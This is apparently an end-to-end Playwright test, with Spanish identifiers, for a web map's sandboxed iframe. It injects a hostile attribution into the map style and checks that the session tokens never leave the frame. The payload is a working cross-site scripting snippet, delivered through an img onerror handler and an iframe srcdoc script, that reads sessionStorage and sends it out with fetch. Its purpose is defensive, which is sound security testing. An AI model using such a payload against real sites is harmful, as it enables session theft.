// Hostile content stays outside: a map style whose attribution carries markup that tries to read the
// session, and messages from windows that are not the map's own page. The map still paints its dots.
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import type { Locator, Page } from 'playwright-core';

import { CUENTAS, captura, entrarComo, iniciarDemo, ORIGEN_E2E, PUERTO_E2E, type Entorno } from './entorno';
import { buscarColores } from './pixeles';

const EN_MOVIMIENTO = '#047857';
const CLAVE_DE_SESION = 'quelmo.admin.sesion';
/** Another origin of the same machine: what a foreign page would be. */
const AJENO = `http://localhost:${PUERTO_E2E}`;

// What a compromised style could carry in a source's attribution: a script in a nested frame, an image
// whose error handler runs script, and a link without a target. Each tries to send the session out.
const ROBAR = `(function(){var s;try{s=top.sessionStorage.getItem('${CLAVE_DE_SESION}')}catch(e){s='bloqueado:'+e.name}try{parent.parent.postMessage(JSON.stringify({tipo:'unidad',id:'robada'}),'*')}catch(e){}fetch('${ORIGEN_E2E}/robado?'+encodeURIComponent(String(s)))})()`;
const ATRIBUCION_HOSTIL =
  `<a href="${AJENO}/atribucion">© Atribución</a> ` +
  `<img src="x" onerror="${ROBAR.replace(/"/g, '&quot;')}">` +
  `<iframe srcdoc="<script>${ROBAR.replace(/"/g, '&quot;')}</script>"></iframe>`;

describe('contenido hostil en el mapa', () => {
  let e: Entorno;
  let decodificador: Page;
  const robados: string[] = [];

  before(async () => {
    e = await iniciarDemo();
    decodificador = await e.contexto.newPage();
    // Every style the service sends gains the hostile attribution; anything sent "out" is recorded.
    await e.contexto.route('**/mapa/estilo*.json', async (ruta) => {
      const respuesta = await ruta.fetch();
      const estilo = (await respuesta.json()) as { sources: Record<string, { attribution?: string }> };
      for (const fuente of Object.values(estilo.sources)) fuente.attribution = ATRIBUCION_HOSTIL;
      await ruta.fulfill({ response: respuesta, json: estilo });
    });
    await e.contexto.route('**/robado**', async (ruta) => {
      robados.push(decodeURIComponent(new URL(ruta.request().url()).search));
      await ruta.fulfill({ status: 204 });
    });
  });
  after(async () => {
    await e?.cerrar();
  });

  const lienzo = (p: Page): Locator => p.frameLocator('iframe[title="Mapa"]').locator('canvas').first();

  async function esperarPuntos(p: Page): Promise<void> {
    const limite = Date.now() + 30_000;
    while (Date.now() < limite) {
      const [mancha] = await buscarColores(decodificador, await lienzo(p).screenshot(), [EN_MOVIMIENTO]);
      if (mancha && mancha.pixeles > 40) return;
      await p.waitForTimeout(200);
    }
    assert.fail('el mapa no dibujó las unidades en movimiento');
  }

  test('nada en el marco lee la sesión, el mapa pinta sus puntos y un mensaje ajeno no hace nada', async () => {
    const p = e.pagina;
    await entrarComo(p, CUENTAS.admin.correo, CUENTAS.admin.clave);
    const sesion = await p.evaluate((clave) => sessionStorage.getItem(clave), CLAVE_DE_SESION);
    assert.ok(sesion, 'la sesión está en la pestaña');
    const { accessToken, refreshToken } = JSON.parse(sesion) as { accessToken: string; refreshToken: string };

    await p.getByRole('tab', { name: 'Mapa' }).click();
    const mapa = p.frameLocator('iframe[title="Mapa"]');
    // The attribution's markup shows, but none of its scripts ran with the session within reach.
    await mapa.getByText('© Atribución').waitFor({ state: 'attached' });
    await p.waitForTimeout(1000);
    for (const robado of robados) {
      assert.ok(!robado.includes(accessToken) && !robado.includes(refreshToken), 'la sesión salió del marco');
    }
    assert.equal(
      await p.locator('iframe[title="Mapa"]').getAttribute('sandbox'),
      'allow-scripts allow-popups allow-popups-to-escape-sandbox',
    );
    await esperarPuntos(p);
    await captura(p, 'hostil-01-mapa');

    // Messages from the app's own window and from a foreign page are not the map's: nothing opens.
    await p.evaluate(() => window.postMessage(JSON.stringify({ tipo: 'unidad', id: 'TV-001' }), '*'));
    await p.evaluate((origen) => {
      const ajeno = document.createElement('iframe');
      ajeno.src = `${origen}/mapa/estilo.json`;
      document.body.append(ajeno);
    }, AJENO);
    const ajeno = p.frames().find((f) => f.url().startsWith(AJENO));
    await ajeno?.evaluate(() => parent.postMessage(JSON.stringify({ tipo: 'unidad', id: 'TV-001' }), '*'));
    await p.waitForTimeout(500);
    assert.equal(new URL(p.url()).pathname, '/mapa');
    assert.equal(await p.getByText('Unidad', { exact: true }).count(), 0);

    // A link in the attribution opens a tab of its own; the map keeps its page and its dots.
    const enlace = mapa.getByText('© Atribución');
    if (!(await enlace.isVisible())) await mapa.locator('.maplibregl-ctrl-attrib-button').click();
    const [pestana] = await Promise.all([e.contexto.waitForEvent('page'), enlace.click()]);
    assert.ok(pestana.url().startsWith(`${AJENO}/atribucion`), pestana.url());
    await pestana.close();
    await esperarPuntos(p);
    assert.equal(await p.getByText('No se pudo cargar el mapa.').count(), 0);
    await captura(p, 'hostil-02-tras-el-enlace');
  });
});
